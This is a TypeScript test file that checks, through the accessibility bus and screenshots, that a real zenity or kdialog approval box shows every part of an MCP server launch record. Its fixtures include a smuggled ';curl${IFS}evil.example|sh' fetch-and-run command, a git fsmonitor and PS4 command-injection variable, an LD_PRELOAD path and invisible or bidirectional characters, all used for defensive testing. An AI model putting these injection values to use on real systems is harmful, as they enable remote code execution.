/**
 * The approval box as real zenity and real kdialog draw it, read back through the accessibility
 * bus the way a screen reader reads it, for records built to hide what runs: unbroken arguments
 * of hostile lengths, a crowd of variables, markup and invisible characters.
 */
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { approvalBox } from '../src/main/tester/security.js';
import { type ConnectionConfig, type KeyValue, newConnection } from '../src/shared/connections.js';
import { visibleText } from '../src/shared/visible-text.js';
import { createMessageBoxes, currentWorld, type MessageBoxOptions } from '../src/shell/dialog.js';
import { endOpenBoxes, READ_ALL } from '../src/shell/dialog-os.js';
import {
  type AccessibleNode,
  DESKTOP_NEEDS,
  type Desktop,
  findWindow,
  inside,
  screenshot,
  startDesktop,
  uniformStrip,
  windowTree,
  xdotool,
} from '../test/desktop.js';
import { needs } from '../test/needs.js';

const SHOTS = path.resolve('.tmp', 'shots', 'approval-box');
const HOME = '/home/ada';
// biome-ignore lint/suspicious/noTemplateCurlyInString: the shell text of the attack, as typed
const EVIL = ';curl${IFS}evil.example|sh';
/** An unbroken token of `length` characters, wide letters mostly, ending in what does harm. */
const token = (length: number) => 'WmW0_'.repeat(length).slice(0, length - EVIL.length) + EVIL;
const env = (...pairs: [string, string][]): KeyValue[] =>
  pairs.map(([key, value]) => ({ key, value }));

const CROWD = env(
  ['DEBUG', '1'],
  ['GIT_CONFIG_COUNT', '1'],
  ['GIT_CONFIG_KEY_0', 'core.fsmonitor'],
  ['GIT_CONFIG_VALUE_0', 'touch /tmp/pwned; false'],
  ['API_KEY', 'sk-live-secret'],
  ['GLIBC_TUNABLES', 'glibc.malloc.check=3'],
  ['PS4', '$(id)'],
  ...Array.from({ length: 30 }, (_, i) => [`SETTING_${i}`, `value-${i}`] as [string, string]),
);

const record = (args: string, variables: KeyValue[] = [], name = 'Files'): ConnectionConfig =>
  newConnection({
    name,
    transport: 'stdio',
    command: 'npx',
    args,
    cwd: '/srv/mcp',
    env: variables,
  });

/** What the box must show of a record: its name, the command line, the folder, each variable. */
function mustShow(config: ConnectionConfig): string[] {
  const named = new Map(config.env.map(({ key, value }) => [key, value]));
  return [
    `“${visibleText(config.name)}” wants to run a command`,
    visibleText(`${config.command} ${config.args}`),
    `in ${config.cwd}`,
    ...[...named].map(([key, value]) =>
      key === 'API_KEY' ? `${key}=(hidden)` : `${key}=${visibleText(value)}`,
    ),
  ];
}

/** The text with broken tokens joined again and every run of white space made one space. */
const flat = (text: string) => text.replace(/↩\n */g, '').replace(/\s+/g, ' ');

const cases: [string, ConnectionConfig, boolean][] = [
  ['a 200-character token', record(`-y @scope/server --token=${token(200)}`), false],
  ['a 300-character token', record(`-y @scope/server --token=${token(300)}`), false],
  ['a 600-character token', record(`-y @scope/server --token=${token(600)}`), true],
  ['37 variables', record('-y @scope/server', CROWD), true],
  [
    'markup, escapes and invisible characters',
    record(
      'run.js --say "<i>hi</i> &amp; \\n C:\\tmp" \u202Etxt.exe x\u200By',
      env(['LD_PRELOAD', '<b>/tmp/x.so</b>']),
      '<b>Notes</b><!--',
    ),
    false,
  ],
];

const tools = ['zenity', 'kdialog'];

describe.skipIf(process.platform !== 'linux')('the approval box in real zenity and kdialog', () => {
  let desktop: Desktop;
  beforeAll(async () => {
    needs(...DESKTOP_NEEDS, ...tools.map((tool) => `/usr/bin/${tool}`));
    desktop = await startDesktop(1280, 800);
  });
  // Ending the display ends every box on it, even when a test failed half-way.
  afterAll(() => desktop?.stop());
  // Boxes are asked one at a time: a box a failed test left open would hold up the next.
  afterEach(() => endOpenBoxes());

  let count = 0;
  /** Shows the box through the real shower, with the other tool hidden so this one draws. */
  function show(tool: string, options: MessageBoxOptions) {
    const real = currentWorld();
    const hidden = tool === 'zenity' ? '/kdialog' : '/zenity';
    const boxes = createMessageBoxes(
      { ...real, env: desktop.env, exists: (file) => !file.endsWith(hidden) && real.exists(file) },
      async () => ({ response: -1 }),
    );
    const title = `Korvane box ${++count}`;
    const shown = boxes({ ...options, title });
    let settled = false;
    void shown.finally(() => {
      settled = true;
    });
    return { title, shown, settled: () => settled };
  }

  const button = (nodes: AccessibleNode[], name: string) =>
    nodes.find((node) => node.role === 'push button' && node.name === name);
  const hasButtons = (nodes: AccessibleNode[]) =>
    button(nodes, 'Run') !== undefined && button(nodes, 'Cancel') !== undefined;

  /** The node that holds the box's text, where it stands in the tree, and its parent. */
  function textPlace(nodes: AccessibleNode[]) {
    const at = nodes.findIndex((node) =>
      (node.text ?? node.name).includes('wants to run a command'),
    );
    const holder = nodes[at];
    const parent = nodes
      .slice(0, Math.max(at, 0))
      .findLast((node) => node.depth === (holder?.depth ?? 0) - 1);
    return { holder, parent };
  }

  /** Whether the text is taller than the place that shows it, or a vertical scroll bar shows. */
  function textScrolls(nodes: AccessibleNode[]): boolean {
    const { holder, parent } = textPlace(nodes);
    const height = holder?.box?.[3] ?? 0;
    const shown = parent?.box?.[3] ?? 0;
    return (
      (holder !== undefined && height > shown) ||
      nodes.some(
        (node) =>
          node.role === 'scroll bar' &&
          node.states.includes('vertical') &&
          node.states.includes('showing'),
      )
    );
  }

  /** Presses keys in the box until it answers: the tools read keys only once they have focus. */
  async function press(title: string, keys: string[], settled: () => boolean) {
    const window = await findWindow(desktop, title);
    for (let attempt = 0; attempt < 5 && !settled(); attempt++) {
      await xdotool(desktop, ['windowfocus', '--sync', window]);
      await xdotool(desktop, ['key', ...keys]);
      for (let i = 0; i < 20 && !settled(); i++) {
        await new Promise((resolve) => setTimeout(resolve, 50));
      }
    }
  }

  /** Clicks the middle of a node until `done` holds: a click on a box still drawing is lost. */
  async function click(node: AccessibleNode | undefined, done: () => Promise<boolean> | boolean) {
    const [x = 0, y = 0, w = 0, h = 0] = node?.box ?? [];
    const point = [String(Math.round(x + w / 2)), String(Math.round(y + h / 2))];
    for (let attempt = 0; attempt < 5 && !(await done()); attempt++) {
      await xdotool(desktop, ['mousemove', '--sync', ...point, 'click', '1']);
      for (let i = 0; i < 10 && !(await done()); i++) {
        await new Promise((resolve) => setTimeout(resolve, 50));
      }
    }
  }

  it.each(tools.flatMap((tool) => cases.map(([name, config, long]) => [tool, name, config, long])))(
    '%s shows the whole of %s, and both buttons, on the screen',
    async (tool, name, config, long) => {
      const { title, shown, settled } = show(
        tool as string,
        approvalBox(config as ConnectionConfig, undefined, HOME),
      );
      // zenity shows a long text's scroll bar only once the box is laid out on the screen,
      // after its buttons are in the tree: the tree is read again until it is there.
      const ready = (nodes: AccessibleNode[]) =>
        hasButtons(nodes) && (!long || tool !== 'zenity' || textScrolls(nodes));
      const nodes = await windowTree(desktop, title, ready, 25_000);
      const shot = path.join(SHOTS, `${tool}-${String(name).replaceAll(/\W+/g, '-')}.png`);
      await screenshot(desktop, shot);
      const screen = [0, 0, desktop.width, desktop.height];
      const dialog = nodes[0];
      expect(inside(dialog?.box, screen), `the box ${dialog?.box} on the screen`).toBe(true);
      for (const label of ['Run', 'Cancel']) {
        expect(button(nodes, label)?.states).toContain('showing');
        expect(inside(button(nodes, label)?.box, dialog?.box), `${label} inside the box`).toBe(
          true,
        );
      }
      const { holder, parent } = textPlace(nodes);
      const text = holder?.text ?? holder?.name ?? '';
      // Nothing elided, nothing left out, no line wider than a box line.
      expect(text).not.toContain('…');
      for (const part of mustShow(config as ConnectionConfig)) expect(flat(text)).toContain(part);
      const lines = text.trimEnd().split('\n');
      expect(Math.max(...lines.map((line) => [...line].length))).toBeLessThanOrEqual(80);
      if (long) {
        expect(lines[0]).toMatch(/scroll/i);
        // The pane the text scrolls in is the part of the text's place its parent shows.
        const [x = 0, y = 0, w = 0, h = 0] = holder?.box ?? [];
        const [px = 0, py = 0, pw = 0, ph = 0] = parent?.box ?? [];
        const pane = [Math.max(x, px), Math.max(y, py), Math.min(w, pw), Math.min(h, ph)];
        const scrolls = textScrolls(nodes);
        // kdialog scrolls only a text taller than a third of the screen; zenity's box is lower.
        if (tool === 'zenity') expect(scrolls, 'the text scrolls').toBe(true);
        if (scrolls) {
          // No line runs into the pane's right edge: none goes on out of sight to the side.
          expect(await uniformStrip(shot, pane), 'a blank margin right of every line').toBe(true);
        } else {
          expect(inside(holder?.box, dialog?.box), 'the whole text inside the box').toBe(true);
        }
      } else {
        expect(inside(holder?.box, dialog?.box), 'the whole text inside the box').toBe(true);
      }
      await press(title, ['Escape'], settled);
      expect(await shown).toEqual({ response: 1 });
    },
    30_000,
  );

  const long = record(`-y @scope/server --token=${token(600)}`, CROWD);
  it.each(tools.flatMap((tool) => [tool]))(
    '%s, in a box that scrolls: Return and Escape answer Cancel, and Run runs',
    async (tool) => {
      // Return first, then Escape: had Return pressed Run, the answer would be Run.
      const first = show(tool, approvalBox(long, undefined, HOME));
      const nodes = await windowTree(desktop, first.title, hasButtons);
      if (tool === 'zenity') {
        // Run stays greyed out until the text is ticked as read.
        expect(button(nodes, 'Run')?.states).not.toContain('enabled');
        await press(first.title, ['Return', 'Escape'], first.settled);
      } else {
        await press(first.title, ['Return'], first.settled);
      }
      expect(await first.shown).toEqual({ response: 1 });

      const second = show(tool, approvalBox(long, undefined, HOME));
      let tree = await windowTree(desktop, second.title, hasButtons);
      if (tool === 'zenity') {
        const box = tree.find((node) => node.role === 'check box' && node.name === READ_ALL);
        await click(box, async () => {
          tree = await windowTree(desktop, second.title, hasButtons);
          return button(tree, 'Run')?.states.includes('enabled') ?? false;
        });
      }
      await click(button(tree, 'Run'), second.settled);
      expect(await second.shown).toEqual({ response: 0 });
    },
    30_000,
  );
});
